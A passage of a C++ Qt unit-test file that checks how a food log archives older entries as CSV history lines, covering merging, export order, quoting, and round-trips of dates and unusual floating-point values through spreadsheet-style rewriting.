/*
 * Checks how a food log's entries from before a cutoff are archived as comma-separated history
 * lines: merged on saving, exported together with the log, and read back from bytes, damaged ones
 * included. Short texts such as "Beef@-1" become entries in entryOf, are gathered by historyOf or
 * logOf, and are compared through lines(), so a failed comparison shows readable records. The
 * saving tests turn on the claim, the list of entries a log has put into the history: mergeHistory
 * takes the old claim and returns a new one, and claimOnHistory works one out for a log just
 * opened. The tests share no changing state, only a fixed moment and its cutoff, and the random
 * ones start from fixed seeds.
 */
#include "log/FoodInfo.h"
#include "log/History.h"
#include "tests/support/Bytes.h"
#include "tests/support/WrittenHistory.h"

#include <QFile>
#include <QTest>

#include <algorithm>
#include <bit>
#include <charconv>
#include <cmath>
#include <cstdio>
#include <limits>
#include <random>
#include <string>
#include <vector>

namespace {

// 22 December 2026, 14:30:00, and the save cutoff of that moment.
const COleDateTime kNow(2026, 12, 22, 14, 30, 0);
const double kCutoff = historyCutoff(kNow);
// Day counts are in days, so a time step has to be scaled to a fraction of a day before it is
// added to one.
constexpr double kSecond = 1.0 / 86400.0;

// An entry written "Name@days" or "Name@days*servings": noon of the day that
// many days from the cutoff's (a whole number), or, for "Name@-1s", the
// cutoff less one second; one serving unless given, 10 g of protein a
// serving.
CFoodInfo entryOf(const QString& entryText)
{
    const QStringList parts = entryText.split(QLatin1Char('@'));
    const QStringList when = parts.value(1).split(QLatin1Char('*'));
    const QString name = parts.first();
    const QString offset = when.first();
    // Three forms are told apart here: "Fish@-1s" gives the cutoff less 1/86400 of a day, "Beef@0"
    // the cutoff exactly, and any other number that many days plus a half. So "Beef@-1" lies half
    // a day before the cutoff and "Egg@5" five and a half days after it. Without its own case, "0"
    // would mean noon, and no row could stand on the boundary itself.
    const double date = offset.endsWith(QLatin1Char('s')) ? kCutoff + offset.chopped(1).toDouble() * kSecond
        : offset == QLatin1String("0")                    ? kCutoff
                                                          : kCutoff + offset.toDouble() + 0.5;
    const double servings = when.size() > 1 ? when[1].toDouble() : 1.0;
    // The type follows from the name alone, so equal names in two lists of a row cannot differ by
    // type. The constructor takes the name before the type, while a written line has the type
    // first.
    const CString type = name == QLatin1String("Fish") ? "Fish" : name == QLatin1String("Egg") ? "Dairy" : "Meat";
    return CFoodInfo(name.toStdString(), type, COleDateTime(date), servings, servings * 10.0);
}

// Entries go in as listed, with no sorting, so a row can hand over a history that is out of order
// and see the merge put it right.
History historyOf(const QStringList& entryTexts)
{
    History history;
    for (const QString& entryText : entryTexts)
        history.append(entryOf(entryText));
    return history;
}

// The first text becomes the head of the list. The rows mostly list a log newest first, the
// reverse of a history's order. The list owns its entries through the unique pointers, so each one
// is a fresh object.
CObList<CFoodInfo> logOf(const QStringList& entryTexts)
{
    CObList<CFoodInfo> log;
    for (const QString& entryText : entryTexts)
        log.AddTail(std::make_unique<CFoodInfo>(entryOf(entryText)));
    return log;
}

// The lines of a history, to compare with the lines its entry texts make.
QStringList lines(const History& history)
{
    QStringList out;
    for (std::size_t i = 0; i < history.size(); ++i)
        out << QString::fromStdString(std::string(history.line(i)));
    return out;
}

// Expected entries pass through the same writer as the actual ones, so these comparisons are about
// which records there are and in what order. The format of a line is pinned by the tests that
// spell it out.
QStringList lines(const QStringList& entryTexts) { return lines(historyOf(entryTexts)); }

// The length is passed along so that a NUL byte inside the data does not end the text early.
CString text(const QByteArray& bytes) { return CString(bytes.constData(), static_cast<std::size_t>(bytes.size())); }

// Only the heading gets a line end here; the lines passed in bring their own. The heading is read
// through its bare pointer up to a NUL, so the constant has to stay NUL-terminated.
QByteArray withHeading(const QByteArray& lines) { return QByteArray(History::kHeading.data()) + "\r\n" + lines; }

// Makes NaNs with a chosen sign and payload, which no plain literal can express.
double bits(std::uint64_t value) { return std::bit_cast<double>(value); }

// The shortest decimal text that reads back to the same double.
QByteArray shortest(double value)
{
    // The longest shortest form of a double has 24 characters, as in -1.7976931348623157e+308, so
    // 32 are enough and the result needs no error check. to_chars writes no closing NUL, hence the
    // explicit length.
    char digits[32];
    const auto written = std::to_chars(digits, digits + sizeof digits, value);
    return QByteArray(digits, written.ptr - digits);
}

} // namespace

// Lets the enum be a column type of a data table; addColumn and QFETCH work only with types the
// meta-type system knows.
Q_DECLARE_METATYPE(HistoryError::Fault)

class TestHistory : public QObject {
    Q_OBJECT
private slots:
    // Qt Test pairs a slot with its rows by name: merge_data runs first and merge then runs once
    // for each row. Renaming one without the other leaves the test without its data.
    void merge_data();
    void merge();
    void spreadsheetFormIsTheSameEntry_data();
    void spreadsheetFormIsTheSameEntry();
    void entriesAlike_data();
    void entriesAlike();
    void claimOnOpening_data();
    void claimOnOpening();
    void exported_data();
    void exported();
    void exportedInHistoryOrder();
    void textsQuoted_data();
    void textsQuoted();
    void numbersKeepTheirBits_data();
    void numbersKeepTheirBits();
    void readsWhatSpreadsheetsWrite_data();
    void readsWhatSpreadsheetsWrite();
    void numbersReadAsFromChars();
    void datesReadAsWritten();
    void damagedLine_data();
    void damagedLine();
    void damageFoundWhereverLinesFall();
    void formulasWrittenAsText_data();
    void formulasWrittenAsText();
    void damagedReadsWhatItCan_data();
    void damagedReadsWhatItCan();
    void libreOfficeRoundTrip();
};

// Columns: the history as it was on file, what the log had claimed there at its last save, the log
// from head to tail, the history wanted after the merge, and whether the merge has to report a
// change.
void TestHistory::merge_data()
{
    QTest::addColumn<QStringList>("history");
    QTest::addColumn<QStringList>("claim");
    QTest::addColumn<QStringList>("log");
    QTest::addColumn<QStringList>("expected");
    QTest::addColumn<bool>("changed");
    const QStringList two = {"Fish@-3", "Beef@-1"};
    QTest::newRow("first save: the aged entries, oldest first")
        << QStringList{} << QStringList{} << QStringList{"Egg@5", "Beef@-1", "Fish@-3"} << two << true;
    // An entry exactly on the cutoff stays out and one a second earlier goes in, so aged means
    // strictly before the cutoff.
    QTest::newRow("the cutoff to the second")
        << QStringList{} << QStringList{} << QStringList{"Beef@0", "Fish@-1s"} << QStringList{"Fish@-1s"} << true;
    QTest::newRow("nothing aged and no history: none made")
        << QStringList{} << QStringList{} << QStringList{"Beef@0", "Egg@5"} << QStringList{} << false;
    QTest::newRow("saved again: left as it is")
        << two << two << QStringList{"Egg@5", "Beef@-1", "Fish@-3"} << two << false;
    // Entries are counted, not treated as a set: two equal ones in the log must give two records.
    // The next rows hold the merge to the same count when a twin is kept, deleted or added.
    QTest::newRow("identical twins stay two") << QStringList{} << QStringList{} << QStringList{"Beef@-1", "Beef@-1"}
                                              << QStringList{"Beef@-1", "Beef@-1"} << true;
    QTest::newRow("twins saved again") << QStringList{"Beef@-1", "Beef@-1"} << QStringList{"Beef@-1", "Beef@-1"}
                                       << QStringList{"Beef@-1", "Beef@-1"} << QStringList{"Beef@-1", "Beef@-1"}
                                       << false;
    QTest::newRow("one twin deleted") << QStringList{"Beef@-1", "Beef@-1"} << QStringList{"Beef@-1", "Beef@-1"}
                                      << QStringList{"Beef@-1"} << QStringList{"Beef@-1"} << true;
    // The claim covers one of the two, so one is matched with the record already there and only
    // the other is added: one record becomes two, not three.
    QTest::newRow("a twin added to an archived entry")
        << QStringList{"Beef@-1"} << QStringList{"Beef@-1"} << QStringList{"Beef@-1", "Beef@-1"}
        << QStringList{"Beef@-1", "Beef@-1"} << true;
    // The claimed one-serving Beef is no longer in the log, so its record leaves and the
    // two-serving one takes its place. Without the claim the old record would be taken for some
    // other log's and both would stay.
    QTest::newRow("an archived entry edited")
        << two << two << QStringList{"Beef@-1*2", "Fish@-3"} << QStringList{"Fish@-3", "Beef@-1*2"} << true;
    QTest::newRow("an archived entry deleted")
        << two << two << QStringList{"Fish@-3"} << QStringList{"Fish@-3"} << true;
    // Beef@2 is after the cutoff, so it is not archived under its new date, while its old record
    // still has to go because it was claimed.
    QTest::newRow("an archived entry moved back inside the cutoff")
        << two << two << QStringList{"Fish@-3", "Beef@2"} << QStringList{"Fish@-3"} << true;
    // The log is empty and claimed only the Beef, so only that leaves. The Pork was never claimed
    // and therefore must survive.
    QTest::newRow("what other logs put there stays") << QStringList{"Pork@-10", "Beef@-1"} << QStringList{"Beef@-1"}
                                                     << QStringList{} << QStringList{"Pork@-10"} << true;
    // A log opened from its file has claimed nothing: what it holds that the
    // history already holds is the same entry, put there by an earlier save.
    QTest::newRow("opened log: an entry the history holds is not doubled")
        << two << QStringList{} << QStringList{"Beef@-1", "Fish@-3", "Egg@5"} << two << false;
    // With no claim, the one record in the history is set against one of the two entries in the
    // log, and the other counts as new. The merge cannot know which of the two was saved before;
    // the outcome is two records either way.
    QTest::newRow("opened log: a new twin of it is not told apart")
        << QStringList{"Beef@-1"} << QStringList{} << QStringList{"Beef@-1", "Beef@-1"}
        << QStringList{"Beef@-1", "Beef@-1"} << true;
    QTest::newRow("opened log: what it never held stays")
        << two << QStringList{} << QStringList{"Egg@5"} << two << false;
    // A claim alone does not prove that the record is still on file. The log's own entry decides,
    // so a lost record comes back and the merge reports a change.
    QTest::newRow("a record lost from the file is put back while the log holds it")
        << QStringList{} << QStringList{"Beef@-1"} << QStringList{"Beef@-1"} << QStringList{"Beef@-1"} << true;
    // The lists hold Beef before Fish, though Fish is two days older. Merging one entry in between
    // yields -3, -2, -1, so the order of the whole result is restored, not just the new entry's
    // place.
    QTest::newRow("a history out of order is put in order")
        << QStringList{"Beef@-1", "Fish@-3"} << QStringList{} << QStringList{"Egg@-2"}
        << QStringList{"Fish@-3", "Egg@-2", "Beef@-1"} << true;
}

void TestHistory::merge()
{
    QFETCH(QStringList, history);
    QFETCH(QStringList, claim);
    QFETCH(QStringList, log);
    QFETCH(QStringList, expected);
    QFETCH(bool, changed);
    const CObList<CFoodInfo> entries = logOf(log);
    // The arguments are the history on file, the claim, the log and the cutoff. The first two are
    // parameters of the same kind here, so swapping them would compile and silently test something
    // else.
    const HistoryMerge merge = mergeHistory(historyOf(history), historyOf(claim), entries, kCutoff);
    QCOMPARE(lines(merge.history), lines(expected));
    QCOMPARE(merge.changed, changed);
    if (!changed)
        QCOMPARE(lines(merge.history), lines(history));
    // The new claim: the log's aged entries, from the tail.
    QStringList aged;
    // Walking the texts backwards is the same as walking the log from its tail, which yields the
    // aged entries oldest first when the log is newest first.
    for (auto it = log.crbegin(); it != log.crend(); ++it) {
        // Written as "not at or after" so that a day count that is NaN would count as aged: every
        // comparison with NaN is false, and a plain "before" would leave such an entry out.
        if (!(entryOf(*it).GetDate().m_dt >= kCutoff))
            aged << *it;
    }
    QCOMPARE(lines(merge.claim), lines(aged));
    // The claim worked out on the way from the entries it stands for.
    std::vector<CFoodInfo> synced;
    // The second form of mergeHistory takes the claimed entries themselves instead of a finished
    // claim. It has to give the same history and the same answer about a change, so both forms
    // must be kept in step.
    for (const QString& entryText : claim)
        synced.push_back(entryOf(entryText));
    const HistoryMerge onTheWay = mergeHistory(historyOf(history), synced, entries, kCutoff);
    QCOMPARE(lines(onTheWay.history), lines(expected));
    QCOMPARE(onTheWay.changed, changed);
    // The file reads back as the same records.
    QCOMPARE(lines(History::parse(merge.history.bytes())), lines(expected));
}

// What a spreadsheet writes back of a history line: every number to 15
// significant digits, or with the trailing zeros of a column shown with two
// decimals, each field quoted or not, lines ending in LF.
QByteArray spreadsheetSaved(const History& history, bool quoteAll, bool twoDecimals)
{
    // The line feed alone, instead of the CRLF that History writes, is part of what the reader has
    // to cope with.
    QByteArray out = QByteArray(History::kHeading.data()) + "\n";
    for (std::size_t i = 0; i < history.size(); ++i) {
        const QByteArray line = QByteArray::fromStdString(std::string(history.line(i)));
        const HistoryRecord record = history[i];
        const auto number = [&](double value) {
            char text[40];
            // Two decimals are used only where they lose nothing: 21.9 becomes 21.90 and 1 becomes
            // 1.00, but 7.425 is 0.005 away from two places and falls through to 15 digits. A day
            // count such as 46296.354363425926 is likewise written as 46296.3543634259.
            const double twoPlaces = std::round(value * 100.0) / 100.0;
            if (twoDecimals && std::fabs(value - twoPlaces) < 1e-9)
                std::snprintf(text, sizeof text, "%.2f", value);
            else
                std::snprintf(text, sizeof text, "%.15g", value);
            return QByteArray(text);
        };
        // The date is cut from the written line because the record does not give it as text; it
        // holds no comma, so the first one ends it. The names and types are copied raw, so this
        // helper suits only texts without commas, quotes or line breaks.
        QList<QByteArray> fields{line.left(line.indexOf(',')),
                                 QByteArray(record.foodType.data(), qsizetype(record.foodType.size())),
                                 QByteArray(record.foodName.data(), qsizetype(record.foodName.size())),
                                 number(record.servings),
                                 number(record.proteinGrams),
                                 number(record.dayCount),
                                 QByteArray::number(record.dateStatus)};
        if (quoteAll) {
            for (QByteArray& field : fields)
                field = '"' + field + '"';
        }
        out += fields.join(',') + "\n";
    }
    return out;
}

// The two switches are crossed in full, so rounding and quoting are tried both apart and together.
void TestHistory::spreadsheetFormIsTheSameEntry_data()
{
    QTest::addColumn<bool>("quoteAll");
    QTest::addColumn<bool>("twoDecimals");
    QTest::newRow("15 digits, LF") << false << false;
    QTest::newRow("15 digits, every field quoted") << true << false;
    QTest::newRow("two decimals shown") << false << true;
    QTest::newRow("two decimals, quoted") << true << true;
}

// A history saved back by a spreadsheet holds the same entries: saving the
// log that put them there, or a log opened beside it, doubles none, and an
// edit or deletion of one still reaches it.
void TestHistory::spreadsheetFormIsTheSameEntry()
{
    QFETCH(bool, quoteAll);
    QFETCH(bool, twoDecimals);
    // A day count of 17 digits, protein that 15 digits round (0.33 * 22.5).
    const CFoodInfo rounded("Beef 3oz", "Meat", COleDateTime(2026, 10, 1, 8, 30, 17), 0.33, 0.33 * 22.5);
    const CFoodInfo shown("Salmon 3oz", "Fish", COleDateTime(2026, 10, 2, 19, 5, 0), 1.0, 21.9);
    CObList<CFoodInfo> log;
    // The same entry stands at both ends of the log, making twins with another entry between them.
    // In the history they come together, ahead of the salmon, which is a day later.
    for (const CFoodInfo& entry : {rounded, shown, rounded})
        log.AddTail(std::make_unique<CFoodInfo>(entry));
    // An empty history and an empty claim make this the log's first save, and all three entries
    // are old enough to be archived.
    const HistoryMerge first = mergeHistory(History(), History(), log, kCutoff);
    const QByteArray saved = spreadsheetSaved(first.history, quoteAll, twoDecimals);
    // Guards the test itself: if the spreadsheet's form were byte for byte what was written,
    // everything below would pass without proving anything.
    QVERIFY(saved != QByteArray::fromStdString(first.history.bytes()));
    const History back = History::parse(text(saved));
    QCOMPARE(back.size(), std::size_t(3));
    // The records are compared with sameEntry and not bit for bit, since the day count and the
    // protein have lost their last digits on the way.
    for (std::size_t i = 0; i < back.size(); ++i)
        QVERIFY(sameEntry(back[i], first.history[i]));

    // The log that put them there, and the log opened again with its claim
    // known from both files: nothing added, nothing written.
    for (const History& claim : {first.claim, claimOnHistory(back, log)}) {
        QCOMPARE(claim.size(), std::size_t(3));
        const HistoryMerge again = mergeHistory(back, claim, log, kCutoff);
        QVERIFY(!again.changed);
        // The kept records must be the spreadsheet's own with their rounded numbers. Had the merge
        // swapped in the log's entries, the full digits would appear here and the file would be
        // rewritten for nothing.
        QCOMPARE(again.history.bytes(), back.bytes());
        // The export compares in the same tolerant way; otherwise the rounded records would come
        // out beside the log's own entries and make six.
        QCOMPARE(exportedHistory(back, claim, log).size(), std::size_t(3));
    }
    // A log that never claimed them takes them for its own too.
    QVERIFY(!mergeHistory(back, History(), log, kCutoff).changed);
    // One of the twins deleted, the salmon edited.
    CObList<CFoodInfo> edited;
    edited.AddTail(std::make_unique<CFoodInfo>(rounded));
    edited.AddTail(std::make_unique<CFoodInfo>("Salmon 3oz", "Fish", shown.GetDate(), 2.0, 43.8));
    // The claim of three meets a log that still holds only one of them: a twin and the old salmon
    // leave, the edited salmon comes in, and 3 - 2 + 1 leaves two. The claim holds the full digits
    // and the history the rounded ones, so removal has to go by sameEntry as well.
    const HistoryMerge after = mergeHistory(back, first.claim, edited, kCutoff);
    QCOMPARE(after.history.size(), std::size_t(2));
    QVERIFY(sameEntry(after.history[0], first.history[0]));
    // The salmon of 2 October sorts after the remaining twin of 1 October, so the edited entry is
    // the second record.
    QCOMPARE(after.history[1].servings, 2.0);
}

void TestHistory::entriesAlike_data()
{
    QTest::addColumn<double>("dayShift");
    QTest::addColumn<double>("protein");
    QTest::addColumn<QByteArray>("name");
    QTest::addColumn<bool>("same");      // sameEntry: after what a spreadsheet makes of them
    QTest::addColumn<bool>("identical"); // sameRecord: bit for bit
    // The product carries rounding error in its last bits, so it is not the double nearest to
    // 7.425, yet both print as 7.425 with 15 digits. That makes it the case on which sameEntry and
    // sameRecord have to disagree.
    const double exact = 0.33 * 22.5;
    QTest::newRow("bit for bit") << 0.0 << exact << QByteArray("Beef") << true << true;
    // 0.4 of a second is tolerated and a whole second, in the row below, is not. A spreadsheet's
    // rounding of a day count is far smaller than that, while two entries typed a second apart
    // remain two.
    QTest::newRow("a day count rounded below a second")
        << 0.4 * kSecond << exact << QByteArray("Beef") << true << false;
    QTest::newRow("a second apart") << kSecond << exact << QByteArray("Beef") << false << false;
    QTest::newRow("protein to 15 digits") << 0.0 << 7.425 << QByteArray("Beef") << true << false;
    QTest::newRow("protein otherwise") << 0.0 << 7.43 << QByteArray("Beef") << false << false;
    // The tolerance is for numbers only. Texts must match to the byte, so a change of case or a
    // trailing blank makes another entry.
    QTest::newRow("another case") << 0.0 << exact << QByteArray("beef") << false << false;
    QTest::newRow("a blank more") << 0.0 << exact << QByteArray("Beef ") << false << false;
}

void TestHistory::entriesAlike()
{
    QFETCH(double, dayShift);
    QFETCH(double, protein);
    QFETCH(QByteArray, name);
    QFETCH(bool, same);
    QFETCH(bool, identical);
    const CFoodInfo first("Beef", "Meat", COleDateTime(kNow), 0.33, 0.33 * 22.5);
    const CFoodInfo second(text(name), "Meat", COleDateTime(kNow.m_dt + dayShift), 0.33, protein);
    // Putting both entries into one history gives the records to compare. sameRecord exists for
    // records and for entries and has to agree between the two.
    History both;
    both.append(first);
    both.append(second);
    QCOMPARE(sameEntry(both[0], both[1]), same);
    // Asked both ways round because the merge may meet a pair in either order; a tolerance that
    // worked in one direction only would make matches depend on it.
    QCOMPARE(sameEntry(both[1], both[0]), same);
    QCOMPARE(sameRecord(both[0], both[1]), identical);
    QCOMPARE(sameRecord(first, second), identical);
    QCOMPARE(sameRecord(second, first), identical);
}

void TestHistory::claimOnOpening_data()
{
    QTest::addColumn<QStringList>("history");
    QTest::addColumn<QStringList>("log");
    QTest::addColumn<QStringList>("claim");
    QTest::newRow("no history") << QStringList{} << QStringList{"Beef@-1"} << QStringList{};
    // Only what both sides hold is claimed: Pork is in the history alone and Egg in the log alone,
    // so neither appears.
    QTest::newRow("entries in both") << QStringList{"Fish@-3", "Beef@-1", "Pork@-2"}
                                     << QStringList{"Egg@5", "Beef@-1", "Fish@-3"} << QStringList{"Fish@-3", "Beef@-1"};
    // Three in the history and two in the log give two, the smaller count. The third may belong to
    // another log and has to stay out of this one's reach.
    QTest::newRow("twins: as many as both hold")
        << QStringList{"Beef@-1", "Beef@-1", "Beef@-1"} << QStringList{"Beef@-1", "Beef@-1"}
        << QStringList{"Beef@-1", "Beef@-1"};
    QTest::newRow("another serving is another entry")
        << QStringList{"Beef@-1"} << QStringList{"Beef@-1*2"} << QStringList{};
}

// What an opened log claims, known from its file and its history alone; the
// next save then takes an edit or deletion of it into the history.
void TestHistory::claimOnOpening()
{
    QFETCH(QStringList, history);
    QFETCH(QStringList, log);
    QFETCH(QStringList, claim);
    const CObList<CFoodInfo> entries = logOf(log);
    const History claimed = claimOnHistory(historyOf(history), entries);
    QStringList got = lines(claimed);
    QStringList expected = lines(claim);
    // Both sides are sorted because this test asks only which entries are claimed, not in which
    // order they are listed.
    got.sort();
    expected.sort();
    QCOMPARE(got, expected);
    // Every claimed entry deleted from the log leaves the history.
    const HistoryMerge emptied = mergeHistory(historyOf(history), claimed, CObList<CFoodInfo>(), kCutoff);
    // Exactly the claimed records go and the others remain: with three Beef records and two
    // claimed, one is left. This shows that the claim can be used by a following merge as it
    // stands.
    QCOMPARE(emptied.history.size(), std::size_t(history.size() - claim.size()));
}

void TestHistory::exported_data()
{
    QTest::addColumn<QStringList>("history");
    QTest::addColumn<QStringList>("claim");
    QTest::addColumn<QStringList>("log");
    QTest::addColumn<QStringList>("expected");
    // No cutoff applies to an export: Egg@5 is too recent to be archived and is still listed, in
    // date order behind the older Beef.
    QTest::newRow("a log without a history")
        << QStringList{} << QStringList{} << QStringList{"Egg@5", "Beef@-1"} << QStringList{"Beef@-1", "Egg@5"};
    QTest::newRow("the log and its history, each entry once")
        << QStringList{"Fish@-3", "Beef@-1"} << QStringList{"Beef@-1"} << QStringList{"Egg@5", "Beef@-1"}
        << QStringList{"Fish@-3", "Beef@-1", "Egg@5"};
    QTest::newRow("twins stay two") << QStringList{"Beef@-1", "Beef@-1"} << QStringList{"Beef@-1", "Beef@-1"}
                                    << QStringList{"Beef@-1", "Beef@-1"} << QStringList{"Beef@-1", "Beef@-1"};
    // Fish was claimed and is no longer in the log, so it counts as deleted and is left out,
    // although the history on file still has it until the next save.
    QTest::newRow("an archived entry deleted since the save")
        << QStringList{"Fish@-3", "Beef@-1"} << QStringList{"Fish@-3", "Beef@-1"} << QStringList{"Beef@-1"}
        << QStringList{"Beef@-1"};
    QTest::newRow("an opened log's entry that the history holds")
        << QStringList{"Beef@-1"} << QStringList{} << QStringList{"Beef@-1", "Egg@5"}
        << QStringList{"Beef@-1", "Egg@5"};
}

void TestHistory::exported()
{
    QFETCH(QStringList, history);
    QFETCH(QStringList, claim);
    QFETCH(QStringList, log);
    QFETCH(QStringList, expected);
    const CObList<CFoodInfo> entries = logOf(log);
    const History rows = exportedHistory(historyOf(history), historyOf(claim), entries);
    QCOMPARE(lines(rows), lines(expected));
}

// The export puts its lines in order without reading most of their fields:
// against a plain stable sort by recordBefore (the history's records beside
// the log first, then the log from head to tail), on entries drawn from few
// values so that most of them tie somewhere: NaN days (one of them negative),
// -0 and 0, two statuses, texts alike that are held apart or shared, twins.
void TestHistory::exportedInHistoryOrder()
{
    const double nan = std::numeric_limits<double>::quiet_NaN();
    const double days[]
        = {46000.5, 46000.25, -0.0, 0.0, nan, -nan, std::bit_cast<double>(0x7FF0000000000123ull), -1.5, 46001.0};
    // "Beef" stands twice and so is drawn twice as often, which makes more ties. "=1+1" and "a,b"
    // are written to the file differently from the bytes they hold, and the empty text is a case
    // of its own when texts are compared.
    const char* const texts[] = {"Beef", "Fish", "", "=1+1", "a,b", "Beef"};
    // The seed is fixed, so a failure comes back on the next run. The distribution below is not
    // laid down by the standard, so another standard library may draw other entries from the same
    // seed.
    std::mt19937 random(7);
    // Gives an index from 0 to count - 1. The count must be at least 1, since 0 - 1 wraps around
    // to the largest size.
    const auto pick
        = [&random](std::size_t count) { return std::uniform_int_distribution<std::size_t>(0, count - 1)(random); };
    for (int round = 0; round < 20; ++round) {
        const auto entry = [&] {
            COleDateTime date(days[pick(std::size(days))]);
            date.SetStatus(pick(4) == 0 ? COleDateTime::invalid : COleDateTime::valid);
            // Texts of their own, as typed, or shared with the other entries.
            const std::size_t type = pick(std::size(texts));
            const std::size_t name = pick(std::size(texts));
            return CFoodInfo(CString(texts[type]), CString(texts[name]), date, 1.0 + static_cast<double>(pick(3)),
                             pick(2) ? 5.0 : -0.0);
        };
        CObList<CFoodInfo> log;
        for (int i = 0; i < 60; ++i)
            log.AddTail(std::make_unique<CFoodInfo>(entry()));
        History history;
        for (int i = 0; i < 40; ++i)
            history.append(entry());

        // Gives the indexes of the history's records that go into the export beside the log. With
        // an empty claim, those are the ones not matched by an entry the log holds, so nothing
        // appears twice.
        const std::vector<std::size_t> beside = recordsBesideLog(history, History(), log);
        History entries;
        for (const CFoodInfo* e : log)
            entries.append(*e);
        // Each item names a history and an index in it, so the sort moves small pairs and leaves
        // the records where they are. Both histories have to outlive this list.
        std::vector<std::pair<const History*, std::size_t>> all;
        for (const std::size_t i : beside)
            all.emplace_back(&history, i);
        for (std::size_t i = 0; i < entries.size(); ++i)
            all.emplace_back(&entries, i);
        // Stability is what makes the expected order definite: records that tie keep the order
        // they were listed in, the history's before the log's. recordBefore has to be a proper
        // ordering even for NaN days, or the sort itself would be undefined.
        std::stable_sort(all.begin(), all.end(), [](const auto& a, const auto& b) {
            return recordBefore((*a.first)[a.second], (*b.first)[b.second]);
        });
        std::string expected = std::string(History::kHeading) + "\r\n";
        for (const auto& [from, index] : all)
            expected += std::string(from->line(index)) + "\r\n";

        // The export hands over its text in pieces. Only their joined bytes are checked, so the
        // size of a piece is free to change, while the history built in memory must give the very
        // same bytes.
        std::string written;
        writeExportedHistory(history, History(), log, [&written](std::string_view piece) { written += piece; });
        QCOMPARE(written, expected);
        QCOMPARE(exportedHistory(history, History(), log).bytes(), expected);
    }
}

void TestHistory::textsQuoted_data()
{
    QTest::addColumn<QByteArray>("name");
    QTest::addColumn<QByteArray>("field");
    QTest::newRow("plain") << QByteArray("Beef 3oz") << QByteArray("Beef 3oz");
    QTest::newRow("empty") << QByteArray() << QByteArray();
    QTest::newRow("spaces around it stay") << QByteArray(" Beef ") << QByteArray(" Beef ");
    QTest::newRow("comma") << QByteArray("Beef, lean") << QByteArray("\"Beef, lean\"");
    QTest::newRow("quote") << QByteArray("Sub 6\" roll") << QByteArray("\"Sub 6\"\" roll\"");
    // One quote becomes four: the opening one, the pair that stands for the text's own, and the
    // closing one.
    QTest::newRow("only a quote") << QByteArray("\"") << QByteArray("\"\"\"\"");
    QTest::newRow("line feed") << QByteArray("two\nlines") << QByteArray("\"two\nlines\"");
    QTest::newRow("carriage return") << QByteArray("two\rlines") << QByteArray("\"two\rlines\"");
    QTest::newRow("CRLF, comma and quotes") << QByteArray("a,\"b\"\r\nc") << QByteArray("\"a,\"\"b\"\"\r\nc\"");
    QTest::newRow("Windows-1252 bytes as they are")
        << QByteArray("Caf\xe9 cr\xe8me \x80") << QByteArray("Caf\xe9 cr\xe8me \x80");
    QTest::newRow("UTF-8 as it is") << QByteArray("Caf\xc3\xa9") << QByteArray("Caf\xc3\xa9");
    // The length is spelled out because a byte array made from the literal alone would end at the
    // NUL and test only "a".
    QTest::newRow("a NUL byte") << QByteArray("a\0b", 3) << QByteArray("a\0b", 3);
    // Far longer than 65536 bytes, with the one character that forces quoting at the very end. A
    // scan or a length that gave up earlier would miss it.
    const QByteArray longText = QByteArray(70000, 'x') + "\"";
    QTest::newRow("over 64 KiB with a quote") << longText << "\"" + QByteArray(70000, 'x') + "\"\"\"";
}

// Each text stands in its field as RFC 4180 has it, and reads back to its
// own bytes, in the name as in the type.
void TestHistory::textsQuoted()
{
    QFETCH(QByteArray, name);
    QFETCH(QByteArray, field);
    const CFoodInfo entry(text(name), text(name), COleDateTime(kNow), 1.5, 33.75);
    const QByteArray line = QByteArray::fromStdString(History::lineOf(entry));
    // The expected line is put together by hand and not by the writer, so this pins the order of
    // the fields, the date form and the shortest digits of the numbers.
    QCOMPARE(line, "2026-12-22T14:30:00," + field + "," + field + ",1.5,33.75," + shortest(kNow.m_dt) + ",0");
    History history;
    history.append(entry);
    // The same entry goes in twice so that another record follows the first: a line break inside
    // the quotes must not be taken for the end of the record before it.
    history.append(entry);
    const std::string bytes = history.bytes();
    const History back = History::parse(bytes);
    QCOMPARE(back.size(), std::size_t(2));
    for (std::size_t i = 0; i < back.size(); ++i) {
        QVERIFY(sameRecord(back[i], history[i]));
        QCOMPARE(QByteArray::fromStdString(std::string(back[i].foodName)), name);
        QCOMPARE(QByteArray::fromStdString(std::string(back[i].foodType)), name);
    }
    // Writing what was read gives the same bytes again, so loading and saving an untouched history
    // does not alter the file.
    QCOMPARE(back.bytes(), bytes);
}

void TestHistory::numbersKeepTheirBits_data()
{
    QTest::addColumn<double>("number");
    QTest::addColumn<double>("dayCount");
    QTest::addColumn<uint>("status");
    // The expected line without its type and name: the date, both numbers, the day count and the
    // status.
    QTest::addColumn<QByteArray>("fields");
    const double now = kNow.m_dt;
    const QByteArray day = shortest(now);
    const QByteArray at = "2026-12-22T14:30:00";
    QTest::newRow("a fraction") << 0.1 << now << 0u << at + ",0.1,0.1," + day + ",0";
    QTest::newRow("minus zero") << -0.0 << now << 0u << at + ",-0,-0," + day + ",0";
    QTest::newRow("smallest subnormal") << 5e-324 << now << 0u << at + ",5e-324,5e-324," + day + ",0";
    QTest::newRow("largest") << std::numeric_limits<double>::max() << now << 0u
                             << at + ",1.7976931348623157e+308,1.7976931348623157e+308," + day + ",0";
    QTest::newRow("infinity") << -std::numeric_limits<double>::infinity() << now << 0u
                              << at + ",-inf,-inf," + day + ",0";
    QTest::newRow("NaN") << std::numeric_limits<double>::quiet_NaN() << now << 0u << at + ",nan,nan," + day + ",0";
    // Plain "nan" can stand for only one bit pattern. This one has another sign and payload, so
    // its bits are written out in parentheses to survive the reading.
    QTest::newRow("NaN with a payload") << bits(0xFFF0000000000001) << now << 0u
                                        << at + ",nan(0xfff0000000000001),nan(0xfff0000000000001)," + day + ",0";
    QTest::newRow("a date between seconds shows the nearest")
        << 1.0 << now + 0.4 * kSecond << 0u << at + ",1,1," + shortest(now + 0.4 * kSecond) + ",0";
    // Before day 0, 30 December 1899, the whole part counts backwards but the fraction still
    // counts forwards from midnight: -1.25 is the day before at a quarter past the day, 06:00, not
    // 18:00 two days before.
    QTest::newRow("before the day count's start")
        << 1.0 << -1.25 << 0u << QByteArray("1899-12-29T06:00:00,1,1,-1.25,0");
    QTest::newRow("invalid: no date shown") << 1.0 << now << 1u << ",1,1," + day + ",1";
    QTest::newRow("null") << 1.0 << 0.0 << 2u << QByteArray(",1,1,0,2");
    // The largest unsigned 32-bit number, which would turn negative if it passed through a signed
    // int.
    QTest::newRow("any status a file holds") << 1.0 << now << 4294967295u << ",1,1," + day + ",4294967295";
    // A day count with no date text to show leaves the first field empty, as an invalid status
    // does. The count itself is still kept, so nothing is lost.
